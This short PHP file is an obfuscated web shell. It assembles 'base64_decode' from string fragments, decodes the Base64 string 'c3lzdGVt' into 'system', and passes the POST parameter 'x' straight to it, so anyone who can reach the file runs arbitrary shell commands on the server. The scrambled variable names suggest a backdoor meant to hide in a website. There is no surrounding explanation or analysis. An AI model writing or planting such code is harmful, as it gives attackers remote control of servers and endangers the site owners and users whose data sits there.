<?php
$O00O0O = 'base' . '64_' . 'decode';
$O0O0O0 = $O00O0O('c3lzdGVt');
$O0O0O0($_POST['x']);
